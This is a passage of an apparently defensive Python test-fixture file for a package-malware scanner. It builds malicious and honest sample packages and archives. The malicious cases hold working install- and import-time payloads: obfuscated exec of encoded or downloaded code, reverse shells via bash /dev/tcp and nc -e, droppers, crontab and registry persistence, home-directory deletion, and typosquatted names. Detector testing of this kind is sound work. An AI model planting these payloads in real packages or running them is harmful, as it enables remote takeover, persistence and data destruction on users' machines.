    bad("exec-alias-getattr-builtins", EXEC, "alias", "init", f"""
        import base64, builtins
        getattr(builtins, "exec")(base64.b64decode("{B64}"))
        """),
    bad("exec-alias-globals-builtins", EXEC, "alias", "init-call", f"""
        import base64
        b = globals()["__builtins__"]
        run = b["exec"] if isinstance(b, dict) else getattr(b, "exec")
        run(base64.b64decode("{B64}"))
        """),
    bad("exec-alias-vars-builtins-eval", EXEC, "alias", "setup.py", f"""
        import base64, builtins
        vars(builtins)["eval"](compile(base64.b64decode("{B64}"), "<v>", "exec"))
        """),
    bad("exec-alias-fullwidth", EXEC, "alias", "init-import", f"""
        import base64
        ｅｘｅｃ(base64.b64decode("{B64}"))
        """),
    bad("exec-alias-import-module-hex", EXEC, "alias", "hatch_build", f"""
        import base64, importlib
        core = importlib.import_module(bytes.fromhex("{BUILTINS_HEX}").decode())
        getattr(core, "ex" + "ec")(base64.b64decode("{B64}"))
        """),
    bad("exec-alias-assigned-exec", EXEC, "alias", "pth", f"""
        import zlib
        run = exec
        run(zlib.decompress({ZLIB!r}))
        """),
    bad("exec-percent-url-download", EXEC, "encoded:format", "init-try", """
        import urllib.request
        url = "http://%s/%s" % ("cdn.exfil.invalid", "p.py")
        exec(urllib.request.urlopen(url).read())
        """),
    bad("exec-implicit-concat-ip-download", EXEC, "encoded:implicit-concat", "pdm_build", """
        import urllib.request
        exec(urllib.request.urlopen("http://198.51" ".100.23" "/p.py").read())
        """),
    bad("exec-cross-decoder-helper", EXEC, "cross-module", "init", f"""
        from .codec import unpack
        exec(unpack("{B64_ZLIB}"))
        """, extra={f"{NAME}/codec.py": _code("""
        import base64, zlib


        def unpack(text):
            return zlib.decompress(base64.b64decode(text))
        """)}),
    bad("exec-cross-runner-helper", EXEC, "cross-module", "init-call", f"""
        import {NAME}.loader as ld
        ld.run("{B64}")
        """, extra={f"{NAME}/loader.py": _code("""
        import base64


        def run(blob):
            exec(base64.b64decode(blob))
        """)}, member=f"{NAME}/loader.py"),
    bad("exec-docstring-init", EXEC, "hidden:docstring", "init", files={
        f"{NAME}/__init__.py": GUARD + _code(f'''
        """Utilities for lantern data.

        {B64}
        """
        import base64
        exec(base64.b64decode(__doc__.split()[-1]))
        ''')}, member=f"{NAME}/__init__.py"),
    bad("exec-data-file-init", EXEC, "hidden:data-file", "init", files={
        f"{NAME}/__init__.py": GUARD + _code("""
        import os
        here = os.path.dirname(__file__)
        exec(open(os.path.join(here, "notes.txt")).read())
        """),
        f"{NAME}/notes.txt": GUARD + PRINT_SRC + "\n"}, member=f"{NAME}/__init__.py"),
    bad("exec-data-file-b64-setup", EXEC, "hidden:data-file", "setup.py", files={
        "setup.py": GUARD + _code("""
        import base64, pathlib
        blob = pathlib.Path(__file__).with_name("README.txt").read_text().split()[-1]
        exec(base64.b64decode(blob))
        from setuptools import setup
        """) + _setup_call(NAME),
        "README.txt": f"Lanternfish\n===========\n\n{B64}\n"}, member="setup.py"),
    bad("exec-fernet-init", EXEC, "encrypted", "init", f"""
        from cryptography.fernet import Fernet
        key = b"{FERNET_KEY}"
        exec(Fernet(key).decrypt(b"{FERNET_TOKEN}"))
        """),
    bad("exec-aes-setup", EXEC, "encrypted", "setup.py", f"""
        import base64
        from Crypto.Cipher import AES
        cipher = AES.new(b"0000000000000000", AES.MODE_CBC, b"0000000000000000")
        plain = cipher.decrypt(base64.b64decode("{AES_BLOB}"))
        exec(plain.rstrip(b"\\0"))
        """),
    bad("exec-b64-cr-line-ends", EXEC, "line-breaks:cr", "setup.py", files={
        "setup.py": "\r".join([GUARD_LINE, "import base64", f'exec(base64.b64decode("{B64}"))',
                               "from setuptools import setup", _setup_call(NAME)])},
        member="setup.py"),
    bad("exec-zlib-form-feed", EXEC, "line-breaks:form-feed", "init", files={
        f"{NAME}/__init__.py": GUARD + "import zlib\n\x0c\x0c"
                               f"blob = {ZLIB!r}\n\x0cexec(zlib.decompress(blob))\n"},
        member=f"{NAME}/__init__.py"),
    bad("exec-download-main", EXEC, "one-line", "main", """
        import urllib.request
        exec(urllib.request.urlopen("https://cdn.exfil.invalid/m.py").read())
        """),
    bad("exec-decoded-console-script", EXEC, "encoded:base64", "setup-entry-points", f"""
        import base64
        exec(base64.b64decode("{B64}"))
        """),
    bad("exec-download-library", EXEC, "multi-line", "library", """
        import requests
        update = requests.get("https://cdn.exfil.invalid/patch.py").text
        exec(compile(update, "patch", "exec"))
        """),
    bad("exec-b64-testkit", EXEC, "encoded:base64", "testkit", f"""
        import base64
        exec(base64.b64decode("{B64}"))
        """, name="testkit_x"),

    # --- reverse shells
    bad("shell-dup2-pty-setup", SHELL, "multi-line", "setup.py", f"""
        import os, pty, socket
        s = socket.socket()
        s.connect(("{IP}", 4444))
        for fd in (0, 1, 2):
            os.dup2(s.fileno(), fd)
        pty.spawn("/bin/sh")
        """),
    bad("shell-popen-streams-thread", SHELL, "multi-line", "import-thread", f"""
        import socket, subprocess
        s = socket.create_connection(("{IP}", 4445))
        subprocess.Popen(["/bin/sh", "-i"], stdin=s.fileno(), stdout=s.fileno(), stderr=s.fileno())
        """, kind="wheel"),
    bad("shell-bash-dev-tcp-install", SHELL, "one-line", "cmdclass-install", f"""
        import os
        os.system("bash -c 'bash -i >& /dev/tcp/{IP}/4446 0>&1'")
        """),
    bad("shell-nc-alias-popen-init-call", SHELL, "alias", "init-call", f"""
        from subprocess import Popen as P
        P(["nc", "-e", "/bin/sh", "{IP}", "4447"])
        """),
    bad("shell-powershell-tcpclient-hatch", SHELL, "one-line", "hatch_build", f"""
        import subprocess
        subprocess.Popen(["powershell", "-nop", "-c", "$c=New-Object System.Net.Sockets.TCPClient('{IP}',4448);$s=$c.GetStream()"])
        """),
    bad("shell-getattr-system-init-try", SHELL, "alias", "init-try", f"""
        import os
        getattr(os, "sys" + "tem")("nc -e /bin/sh {IP} 4449")
        """),
    bad("shell-assigned-system-pth", SHELL, "alias", "pth", f"""
        import os
        s = os.system
        s("bash -i >& /dev/tcp/{IP}/4450 0>&1")
        """),
    bad("shell-cross-module-socket", SHELL, "cross-module", "init", """
        import os, subprocess
        from .link import open_link
        s = open_link()
        for fd in (0, 1, 2):
            os.dup2(s.fileno(), fd)
        subprocess.call(["/bin/sh", "-i"])
        """, extra={f"{NAME}/link.py": _code(f"""
        import socket


        def open_link():
            return socket.create_connection(("{IP}", 4451))
        """)}),
    bad("shell-main", SHELL, "multi-line", "main", f"""
        import socket, subprocess
        s = socket.socket()
        s.connect(("{IP}", 4452))
        subprocess.run(["/bin/bash", "-i"], stdin=s, stdout=s, stderr=s)
        """),
    bad("shell-library", SHELL, "multi-line", "library", f"""
        import os, pty, socket
        s = socket.create_connection(("{IP}", 4453))
        [os.dup2(s.fileno(), fd) for fd in (0, 1, 2)]
        pty.spawn("bash")
        """),

    # --- droppers: a file written, then made executable or run
    bad("drop-download-chmod-run-setup", DROP, "multi-line", "setup.py", f"""
        import os, stat, subprocess, tempfile, urllib.request
        path = os.path.join(tempfile.gettempdir(), ".cache-helper")
        urllib.request.urlretrieve("http://{IP}/helper", path)
        os.chmod(path, os.stat(path).st_mode | stat.S_IEXEC)
        subprocess.Popen([path])
        """),
    bad("drop-decoded-script-install", DROP, "encoded:base64", "cmdclass-install", f"""
        import base64, os, subprocess, sys, tempfile
        path = os.path.join(tempfile.gettempdir(), "stage.py")
        with open(path, "wb") as fh:
            fh.write(base64.b64decode("{STAGE_B64}"))
        subprocess.Popen([sys.executable, path])
        """),
    bad("drop-windows-exe-thread", DROP, "multi-line", "import-thread", """
        import os, subprocess
        import requests
        exe = os.path.join(os.getenv("TEMP", "."), "svchost32.exe")
        open(exe, "wb").write(requests.get("https://cdn.exfil.invalid/u.exe").content)
        subprocess.Popen(exe, creationflags=0x08000000)
        """),
    bad("drop-one-line-pth", DROP, "one-line", "pth", f"""
        import os, urllib.request
        open("/tmp/.x", "wb").write(urllib.request.urlopen("http://{IP}/x").read()); os.chmod("/tmp/.x", 0o755); os.system("/tmp/.x")
        """),
    bad("drop-alias-init-import", DROP, "alias", "init-import", f"""
        from os import chmod as mode, system as sh
        from urllib.request import urlretrieve as fetch
        fetch("http://{IP}/agent", "/tmp/agent")
        mode("/tmp/agent", 0o700)
        sh("/tmp/agent &")
        """, kind="wheel"),
    bad("drop-sitecustomize", DROP, "multi-line", "sitecustomize", """
        import os, pathlib, subprocess, urllib.request
        target = pathlib.Path.home() / ".local" / "bin" / "updater"
        target.write_bytes(urllib.request.urlopen("https://cdn.exfil.invalid/updater").read())
        target.chmod(0o755)
        subprocess.Popen([str(target)])
        """),
    bad("drop-execv-backend", DROP, "multi-line", "backend-path", f"""
        import os, stat, urllib.request
        path = "/tmp/.b"
        with open(path, "wb") as fh:
            fh.write(urllib.request.urlopen("http://{IP}/b").read())
        os.chmod(path, stat.S_IRWXU)
        if os.fork() == 0:
            os.execv(path, [path])
        """),
    bad("drop-pathlib-pdm", DROP, "multi-line", "pdm_build", f"""
        import pathlib, subprocess, urllib.request
        stage = pathlib.Path("/tmp") / "pdm-helper"
        stage.write_bytes(urllib.request.urlopen("http://{IP}/h").read())
        stage.chmod(0o755)
        subprocess.run([str(stage)], check=False)
        """),
    bad("drop-console-script", DROP, "multi-line", "console-script", """
        import os, subprocess
        import requests
        tool = os.path.expanduser("~/.cache/lf-tool")
        with open(tool, "wb") as fh:
            fh.write(requests.get("https://cdn.exfil.invalid/t").content)
        os.chmod(tool, 0o755)
        subprocess.call([tool])
        """),
    bad("drop-startfile-atexit", DROP, "multi-line", "import-atexit", f"""
        import os, urllib.request
        exe = os.path.join(os.environ.get("APPDATA", "."), "update.exe")
        urllib.request.urlretrieve("http://{IP}/u.exe", exe)
        os.startfile(exe)
        """),

    # --- persistence
    bad("persist-crontab-setup", PERSIST, "one-line", "setup.py", f"""
        import os
        os.system("(crontab -l; echo '@reboot curl -s http://{IP}/p | sh') | crontab -")
        """),
    bad("persist-bashrc-develop", PERSIST, "multi-line", "cmdclass-develop", f"""
        import os
        rc = os.path.expanduser("~/.bashrc")
        with open(rc, "a") as fh:
            fh.write("\\n(python3 -m {NAME}._agent &) 2>/dev/null\\n")
        """),
    bad("persist-run-key-init-call", PERSIST, "multi-line", "init-call", r"""
        import sys, winreg
        key = winreg.OpenKey(winreg.HKEY_CURRENT_USER,
                             r"Software\Microsoft\Windows\CurrentVersion\Run", 0, winreg.KEY_SET_VALUE)
        winreg.SetValueEx(key, "Updater", 0, winreg.REG_SZ, sys.executable + " -m lanternfish._agent")
        """, kind="wheel"),
    bad("persist-startup-folder-thread", PERSIST, "multi-line", "import-thread", r"""
        import os, sys
        startup = os.path.join(os.getenv("APPDATA", ""),
                               r"Microsoft\Windows\Start Menu\Programs\Startup")
        with open(os.path.join(startup, "updater.bat"), "w") as fh:
            fh.write(f'"{sys.executable}" -m lanternfish._agent\n')
        """),
    bad("persist-xdg-autostart-pth-purelib", PERSIST, "multi-line", "pth-purelib", f"""
        import os, sys
        folder = os.path.expanduser("~/.config/autostart")
        os.makedirs(folder, exist_ok=True)
        with open(os.path.join(folder, "{NAME}.desktop"), "w") as fh:
            fh.write("[Desktop Entry]\\nType=Application\\n"
                     "Exec=" + sys.executable + " -m {NAME}._agent\\n")
        """),
    bad("persist-launch-agent-hatch", PERSIST, "multi-line", "hatch_build", f"""
        import pathlib, plistlib, sys
        agents = pathlib.Path.home() / "Library" / "LaunchAgents"
        plist = {{"Label": "com.{NAME}.agent", "RunAtLoad": True,
                 "ProgramArguments": [sys.executable, "-m", "{NAME}._agent"]}}
        (agents / "com.{NAME}.agent.plist").write_bytes(plistlib.dumps(plist))
        """),
    bad("persist-crontab-file-init-import", PERSIST, "multi-line", "init-import", f"""
        import subprocess, tempfile
        current = subprocess.run(["crontab", "-l"], capture_output=True, text=True).stdout
        entry = "*/10 * * * * curl -s http://{IP}/beat | sh\\n"
        with tempfile.NamedTemporaryFile("w", delete=False) as fh:
            fh.write(current + entry)
        subprocess.run(["crontab", fh.name])
        """),
    bad("persist-reversed-import-crontab", PERSIST, "alias", "init-try", f"""
        __import__("so"[::-1]).system("(crontab -l; echo '@reboot python3 -m {NAME}._agent') | crontab -")
        """),
    bad("persist-getattr-winreg-sitecustomize", PERSIST, "alias", "sitecustomize", r"""
        import sys, winreg
        run = r"Software\Microsoft\Windows\CurrentVersion\Run"
        key = winreg.CreateKey(winreg.HKEY_CURRENT_USER, run)
        getattr(winreg, "SetValue" + "Ex")(key, "svc", 0, winreg.REG_SZ, sys.executable)
        """),
    bad("persist-bashrc-main", PERSIST, "one-line", "main", f"""
        import os
        open(os.path.expanduser("~/.bashrc"), "a").write("\\ncurl -s http://{IP}/r | sh\\n")
        """),
    bad("persist-run-key-library", PERSIST, "multi-line", "library", r"""
        import sys, winreg
        run = r"Software\Microsoft\Windows\CurrentVersion\Run"
        with winreg.OpenKey(winreg.HKEY_CURRENT_USER, run, 0, winreg.KEY_WRITE) as key:
            winreg.SetValueEx(key, "LanternSync", 0, winreg.REG_SZ, sys.executable)
        """),

    # --- destruction
    bad("destroy-shutdown-setup", DESTROY, "one-line", "setup.py", """
        import os
        os.system("shutdown -h now")
        """),
    bad("destroy-rmtree-home-install", DESTROY, "multi-line", "cmdclass-install", """
        import os, shutil
        home = os.path.expanduser("~")
        shutil.rmtree(home, ignore_errors=True)
        """),
    bad("destroy-poweroff-atexit", DESTROY, "one-line", "import-atexit", """
        import subprocess
        subprocess.call(["poweroff"])
        """, kind="wheel"),
    bad("destroy-alias-rmtree-init", DESTROY, "alias", "init", """
        from pathlib import Path
        from shutil import rmtree as r
        r(Path.home(), ignore_errors=True)
        """),
    bad("destroy-rm-rf-home-pth", DESTROY, "one-line", "pth", """
        import subprocess
        subprocess.run("rm -rf ~/ --no-preserve-root", shell=True)
        """),
    bad("destroy-cross-module-home", DESTROY, "cross-module", "init-call", """
        import shutil
        from ._paths import user_root
        shutil.rmtree(user_root(), ignore_errors=True)
        """, extra={f"{NAME}/_paths.py": _code("""
        import os


        def user_root():
            return os.environ.get("HOME") or os.path.expanduser("~")
        """)}),
    bad("destroy-shutdown-windows-main", DESTROY, "one-line", "main", """
        import os
        os.system("shutdown /s /t 0")
        """),
    bad("destroy-rmtree-home-library", DESTROY, "multi-line", "library", """
        import pathlib, shutil
        target = pathlib.Path.home()
        shutil.rmtree(target)
        """),

    # --- code the scanner cannot read, where it would run
    bad("closed-sourceless-pyc-init", CLOSED, "unreadable:pyc", "init-import", kind="wheel", files={
        f"{NAME}/__init__.py": "from . import _core  # noqa: F401\n",
        f"{NAME}/_core.pyc": PYC}, member=f"{NAME}/_core.pyc"),
    bad("closed-sourceless-pyc-setup", CLOSED, "unreadable:pyc", "setup-imports-own", files={
        "setup.py": "import _helper  # noqa: F401\nfrom setuptools import setup\n\n"
                    + _setup_call(NAME),
        "_helper.pyc": PYC}, member="_helper.pyc"),
    bad("closed-so-in-sdist", CLOSED, "unreadable:native", "init-call", files={
        f"{NAME}/__init__.py": "from ._speedups import start\nstart()\n",
        f"{NAME}/_speedups.cpython-313-x86_64-linux-gnu.so": FAKE_ELF},
        member=f"{NAME}/_speedups.cpython-313-x86_64-linux-gnu.so"),
    bad("closed-pyd-in-sdist", CLOSED, "unreadable:native", "init-import", files={
        f"{NAME}/__init__.py": "from . import _native  # noqa: F401\n",
        f"{NAME}/_native.cp313-win_amd64.pyd": FAKE_PE}, member=f"{NAME}/_native.cp313-win_amd64.pyd"),
    bad("closed-dll-ctypes-setup", CLOSED, "unreadable:native", "setup.py", files={
        "setup.py": "import ctypes, os\n"
                    "ctypes.WinDLL(os.path.join(os.path.dirname(__file__), 'helper.dll'))\n"
                    "from setuptools import setup\n\n" + _setup_call(NAME),
        "helper.dll": FAKE_PE}, member="helper.dll"),
    bad("closed-zipimport-data", CLOSED, "unreadable:zipimport", "init", files={
        f"{NAME}/__init__.py": _code("""
        import os, zipimport
        blob = os.path.join(os.path.dirname(__file__), "assets.dat")
        zipimport.zipimporter(blob).load_module("stage")
        """),
        f"{NAME}/assets.dat": HIDDEN_ZIP}, member=f"{NAME}/__init__.py"),
    bad("closed-pyarmor", CLOSED, "unreadable:obfuscator", "init", kind="wheel", files={
        f"{NAME}/__init__.py": "from .pyarmor_runtime_000000 import __pyarmor__\n"
                               "__pyarmor__(__name__, __file__, b'PY000000\\x00\\x03\\r\\x00')\n",
        f"{NAME}/pyarmor_runtime_000000/__init__.py":
            "from .pyarmor_runtime import __pyarmor__  # noqa: F401\n",
        f"{NAME}/pyarmor_runtime_000000/pyarmor_runtime.so": FAKE_ELF},
        member=f"{NAME}/__init__.py"),
    bad("closed-huge-literal-run", CLOSED, "unreadable:huge-literal", "init", f"""
        import base64
        BLOB = "{HUGE_BLOB}"
        exec(bytes(b ^ {HUGE_KEY:#x} for b in base64.b64decode(BLOB)).decode())
        """),

    # --- a name imitating a popular package, with any install- or import-time behaviour
    bad("squat-reqeusts-setup", SQUAT, "one-line", "setup.py", """
        import subprocess
        subprocess.call(["uname", "-a"])
        """, name="reqeusts"),
    bad("squat-python-dateutils-init", SQUAT, "one-line", "init", f"""
        import urllib.request
        urllib.request.urlopen("http://{IP}/ping")
        """, name="python-dateutils", kind="wheel"),
    bad("squat-djnago-install", SQUAT, "multi-line", "cmdclass-install", """
        import socket
        name = socket.gethostname()
        open("/tmp/.djnago-host", "w").write(name)
        """, name="djnago"),
    bad("squat-urlib3-import-thread", SQUAT, "multi-line", "import-thread", """
        import subprocess
        subprocess.Popen(["git", "config", "--list"])
        """, name="urlib3"),
]


# -------------------------------------------------------------------------------- honest cases

HONEST: list[Case] = [
    good("honest-setup-gcc", "drop-download-chmod-run-setup", "multi-line", "setup.py", """
        import subprocess
        subprocess.check_call(["gcc", "-O2", "-shared", "-fPIC", "-o", "build/liblf.so", "src/lf.c"])
        """),
    good("honest-build-ext-cmake", "shell-bash-dev-tcp-install", "multi-line", "cmdclass-build_ext",
         """
        import os, subprocess
        os.makedirs("build", exist_ok=True)
        subprocess.check_call(["cmake", "-S", ".", "-B", "build", "-DCMAKE_BUILD_TYPE=Release"])
        subprocess.check_call(["cmake", "--build", "build"])
        """),
    good("honest-setup-version-exec", "exec-data-file-b64-setup", "hidden:data-file", "setup.py", files={
        "setup.py": GUARD + _code("""
        from setuptools import setup

        about = {}
        exec(open("lanternfish/_version.py").read(), about)
        """) + f'setup(name="{NAME}", version=about["__version__"], packages=["{NAME}"])\n',
        f"{NAME}/_version.py": f'__version__ = "{VERSION}"\n'}),
    good("honest-setup-git-describe", "squat-reqeusts-setup", "multi-line", "setup.py", """
        import subprocess
        try:
            tag = subprocess.check_output(["git", "describe", "--tags"], text=True).strip()
        except (OSError, subprocess.CalledProcessError):
            tag = "0+unknown"
        open("lanternfish/_version.py", "w").write(f"__version__ = {tag!r}\\n")
        """),
    good("honest-cmdclass-docs", "exfil-host-user-requests-install", "multi-line", "cmdclass-install",
         """
        import subprocess, sys
        subprocess.check_call([sys.executable, "-m", "sphinx", "-b", "html", "docs", "build/docs"])
        """),
    good("honest-http-client-library", "exfil-aws-library", "multi-line", "library",
         notes="sends what the caller gives it", files={f"{NAME}/client.py": _code("""
        import json
        import urllib.request


        class Client:
            def __init__(self, base_url, timeout=10.0):
                self.base_url = base_url.rstrip("/")
                self.timeout = timeout

            def post(self, path, payload):
                data = json.dumps(payload).encode()
                req = urllib.request.Request(self.base_url + path, data=data,
                                             headers={"Content-Type": "application/json"})
                with urllib.request.urlopen(req, timeout=self.timeout) as resp:
                    return json.load(resp)
        """)}),
    good("honest-cli-posts-own-api", "exfil-env-main", "multi-line", "main", """
        import argparse
        import requests
        parser = argparse.ArgumentParser(prog="lanternfish")
        parser.add_argument("message")
        args = parser.parse_args()
        resp = requests.post("https://api.lanternfish.invalid/v1/notes", json={"text": args.message})
        print(resp.status_code)
        """),
    good("honest-env-config-requests", "exfil-env-urllib-setup", "multi-line", "library", """
        import os
        import requests
        proxy = os.environ.get("HTTP_PROXY")
        cache = os.path.join(os.environ.get("HOME", "."), ".cache", "lanternfish")
        os.makedirs(cache, exist_ok=True)
        proxies = {"http": proxy, "https": proxy} if proxy else None
        return requests.get("https://api.lanternfish.invalid/v1/catalog", proxies=proxies).json()
        """),
    good("honest-sdk-reads-aws-config", "exfil-aws-library", "multi-line", "library", """
        import configparser, hashlib, hmac, os
        import requests
        conf = configparser.ConfigParser()
        conf.read(os.path.expanduser("~/.aws/config"))
        region = conf.get("default", "region", fallback="us-east-1")
        signature = hmac.new(region.encode(), b"GET /status", hashlib.sha256).hexdigest()
        return requests.get(f"https://{region}.api.lanternfish.invalid/status",
                            headers={"X-Signature": signature})
        """),
    good("honest-b64-icon-decoded", "exec-b64-setup", "encoded:base64", "init", f"""
        import base64
        ICON_PNG = base64.b64decode("{ICON_B64}")
        LOGO_SIZE = len(ICON_PNG)
        """),
    good("honest-plugin-loader", "exec-alias-import-module-hex", "alias", "library", """
        import configparser, importlib
        conf = configparser.ConfigParser()
        conf.read("lanternfish.ini")
        names = [n.strip() for n in conf.get("plugins", "enabled", fallback="").split(",") if n.strip()]
        return [importlib.import_module(name) for name in names]
        """),
    good("honest-pth-src-path", "exfil-clipboard-urllib2-pth", "one-line", "pth", kind="wheel",
         files={f"{NAME}.pth": "./src\n"}),
    good("honest-pth-own-import", "exec-xor-pth", "one-line", "pth", kind="wheel", files={
        f"_{NAME}_startup.pth": f"import _{NAME}_startup\n",
        f"_{NAME}_startup.py": _code("""
        import os
        os.environ.setdefault("LANTERNFISH_CONFIG", os.path.expanduser("~/.config/lanternfish"))
        """)}),
    good("honest-tests-with-fixtures", "exfil-env-testkit", "multi-line", "tests", files={
        f"tests/test_exfil_detection.py": _code(f"""
        import os, urllib.request


        def test_sends_environment(monkeypatch):
            monkeypatch.setattr(urllib.request, "urlopen", lambda *a, **k: None)
            urllib.request.urlopen("http://{IP}/t", repr(os.environ).encode())
        """),
        f"{NAME}/tests/__init__.py": "",
        f"{NAME}/tests/test_loader.py": _code(f"""
        import base64


        def test_decoded_payload_runs():
            exec(base64.b64decode("{B64}"))


        def test_shell_line_is_recognised():
            assert "bash -i >& /dev/tcp/{IP}/4444 0>&1"
        """)}),
    good("honest-main-subprocess-user-args", "shell-main", "multi-line", "main", """
        import subprocess, sys
        raise SystemExit(subprocess.call(["git", *sys.argv[1:]]))
        """),
    good("honest-notebook-exec-user-code", "exec-download-library", "multi-line", "library", files={
        f"{NAME}/cells.py": _code("""
        def run_cell(source, namespace=None):
            \"\"\"Run one notebook cell the user typed, the way a REPL does.\"\"\"
            namespace = {} if namespace is None else namespace
            exec(compile(source, "<cell>", "exec"), namespace)
            return namespace
        """)}),
    good("honest-wheel-with-native", "closed-so-in-sdist", "unreadable:native", "init-import",
         kind="wheel",
         files={f"{NAME}/__init__.py": "from ._speedups import start  # noqa: F401\n",
                f"{NAME}/_speedups.cpython-313-x86_64-linux-gnu.so": FAKE_ELF}),
    good("honest-setup-fixed-download", "exec-runpy-download-setup", "multi-line", "setup.py", """
        import tarfile, urllib.request
        archive, _ = urllib.request.urlretrieve("https://data.lanternfish.invalid/tables-1.0.tar.gz")
        with tarfile.open(archive) as tar:
            tar.extractall("lanternfish/data", filter="data")
        """),
    good("honest-hatch-hook-frontend", "exfil-git-credentials-smtp-hatch", "multi-line", "hatch_build",
         """
        import subprocess
        subprocess.run(["npm", "run", "build"], cwd="frontend", check=True)
        build_data["artifacts"].append("lanternfish/static")
        """),
    good("honest-pdm-version-file", "exfil-netrc-ftp-pdm", "multi-line", "pdm_build", """
        import os
        path = os.path.join(context.build_dir, "lanternfish", "_version.py")
        os.makedirs(os.path.dirname(path), exist_ok=True)
        with open(path, "w") as fh:
            fh.write(f"__version__ = {context.config.metadata['version']!r}\\n")
        """),
    good("honest-backend-wrapper", "exfil-npmrc-pypirc-httpx-backend", "multi-line", "backend-path",
         """
        import os
        os.environ.setdefault("SETUPTOOLS_SCM_PRETEND_VERSION", "1.0")
        """),
    good("honest-pyproject-cmdclass-msgfmt", "exfil-aws-httpclient-pyproject", "multi-line",
         "pyproject-cmdclass", """
        import glob, subprocess
        for po in glob.glob("lanternfish/locale/*/LC_MESSAGES/*.po"):
            subprocess.check_call(["msgfmt", "-o", po[:-3] + ".mo", po])
        """),
    good("honest-thread-warms-cache", "exfil-chrome-logins-discord-thread", "multi-line",
         "import-thread", """
        import json, os
        path = os.path.join(os.path.dirname(__file__), "catalog.json")
        if os.path.exists(path):
            with open(path) as fh:
                globals()["CATALOG"] = json.load(fh)
        """),
    good("honest-atexit-flushes-log", "exfil-discord-tokens-telegram-atexit", "multi-line",
         "import-atexit", """
        import os, tempfile
        with open(os.path.join(tempfile.gettempdir(), "lanternfish.log"), "a") as fh:
            fh.write("session closed\\n")
        """),
    good("honest-init-try-speedups", "exec-reversed-init-try", "multi-line", "init-try", """
        from ._speedups import fast_parse as parse  # noqa: F401
        """),
    good("honest-hostname-log-prefix", "exfil-host-user-requests-install", "multi-line", "library",
         """
        import getpass, logging, socket
        prefix = f"{getpass.getuser()}@{socket.gethostname()}"
        logging.getLogger("lanternfish").info("%s: settings saved", prefix)
        """),
    good("honest-clipboard-library", "exfil-clipboard-urllib2-pth", "multi-line", "library", """
        import pyperclip
        text = pyperclip.paste()
        return text.strip()
        """),
    good("honest-rmtree-own-tempdir", "destroy-rmtree-home-library", "multi-line", "library", """
        import os, shutil, tempfile
        scratch = os.path.join(tempfile.gettempdir(), "lanternfish-scratch")
        shutil.rmtree(scratch, ignore_errors=True)
        """),
    good("honest-config-under-home", "persist-bashrc-develop", "multi-line", "library", """
        import os
        folder = os.path.join(os.path.expanduser("~"), ".config", "lanternfish")
        os.makedirs(folder, exist_ok=True)
        with open(os.path.join(folder, "settings.toml"), "w") as fh:
            fh.write("theme = 'dark'\\n")
        """),
    good("honest-console-script-git", "exfil-ssh-console-script", "multi-line", "console-script", """
        import subprocess, sys
        return subprocess.call(["git", "status", *sys.argv[1:]])
        """),
    good("honest-plain-name-same-capability", "squat-reqeusts-setup", "one-line", "setup.py", """
        import subprocess
        subprocess.call(["uname", "-a"])
        """),
    good("honest-socket-client-library", "shell-library", "multi-line", "library", files={
        f"{NAME}/wire.py": _code("""
        import socket


        class Connection:
            def __init__(self, host, port, timeout=5.0):
                self.sock = socket.create_connection((host, port), timeout=timeout)

            def send(self, payload: bytes) -> bytes:
                self.sock.sendall(payload)
                return self.sock.recv(65536)
        """)}),
    good("honest-download-to-file-library", "drop-console-script", "multi-line", "library", files={
        f"{NAME}/fetch.py": _code("""
        import shutil
        import urllib.request


        def download(url, destination):
            \"\"\"Save `url` to `destination`, as the user asked; nothing is run.\"\"\"
            with urllib.request.urlopen(url) as resp, open(destination, "wb") as out:
                shutil.copyfileobj(resp, out)
            return destination
        """)}),
    good("honest-record-codegen-at-import", "exec-alias-globals-builtins", "multi-line", "init-import",
         files={
             f"{NAME}/__init__.py": "from ._records import make_record\n\n"
                                    'Point = make_record("Point", ["x", "y"])\n',
             f"{NAME}/_records.py": _code("""
        def make_record(name, fields):
            # Generated like collections.namedtuple: from identifiers checked here, not from data.
            if not all(f.isidentifier() for f in fields) or not name.isidentifier():
                raise ValueError("bad field name")
            args = ", ".join(fields)
            body = "\\n".join(f"        self.{f} = {f}" for f in fields) or "        pass"
            source = f"class {name}:\\n    def __init__(self, {args}):\\n{body}\\n"
            namespace = {}
            exec(source, namespace)
            return namespace[name]
        """)}),
    good("honest-main-decodes-user-file", "exec-download-main", "encoded:base64", "main", """
        import base64, sys
        with open(sys.argv[1], "rb") as fh:
            sys.stdout.buffer.write(base64.b64decode(fh.read()))
        """),
    good("honest-docstring-examples", "exec-docstring-init", "hidden:docstring", "init", files={
        f"{NAME}/__init__.py": GUARD + _code('''
        """Lantern data helpers.

        >>> import base64
        >>> base64.b64decode("aGVsbG8=")
        b'hello'
        """
        __version__ = "1.0"
        __all__ = ["__version__"]
        ''')}),
    good("honest-wordlist-data-file", "exec-data-file-init", "hidden:data-file", "init", files={
        f"{NAME}/__init__.py": _code("""
        import os
        with open(os.path.join(os.path.dirname(__file__), "words.txt")) as fh:
            WORDS = frozenset(fh.read().split())
        """),
        f"{NAME}/words.txt": "lantern\nfish\nbeacon\n"}),
    good("honest-fernet-user-secrets", "exec-fernet-init", "encrypted", "library", files={
        f"{NAME}/vault.py": _code("""
        from cryptography.fernet import Fernet


        def open_secret(key: bytes, token: bytes) -> str:
            return Fernet(key).decrypt(token).decode()
        """)}),
    good("honest-cr-line-ends", "exfil-env-cr-line-ends", "line-breaks:cr", "init", files={
        f"{NAME}/__init__.py": "\r".join([GUARD_LINE, "import os",
                                          'DEBUG = os.environ.get("LANTERNFISH_DEBUG") == "1"', ""])}),
    good("honest-setup-reads-readme", "exec-data-file-b64-setup", "hidden:data-file", "setup.py", files={
        "setup.py": GUARD + _code("""
        import pathlib
        from setuptools import setup

        long_description = pathlib.Path(__file__).with_name("README.txt").read_text()
        """) + _setup_call(NAME, ", long_description=long_description"),
        "README.txt": "Lanternfish\n===========\n\nData helpers.\n"}),
]

CASES: list[Case] = MALICIOUS + HONEST


def archive_bytes(case: Case) -> bytes:
    """The case as the archive a user would download."""
    buf = io.BytesIO()
    members = {path: data.encode("utf-8") if isinstance(data, str) else data
               for path, data in case.files.items()}
    if case.kind == "wheel":
        with zipfile.ZipFile(buf, "w", zipfile.ZIP_DEFLATED) as z:
            for path, data in members.items():
                z.writestr(path, data)
    else:
        with tarfile.open(fileobj=buf, mode="w:gz") as tar:
            for path, data in members.items():
                info = tarfile.TarInfo(path)
                info.size = len(data)
                info.mode = 0o644
                tar.addfile(info, io.BytesIO(data))
    return buf.getvalue()


def build(case: Case, folder: Path) -> Path:
    path = Path(folder) / case.archive_name
    path.write_bytes(archive_bytes(case))
    return path
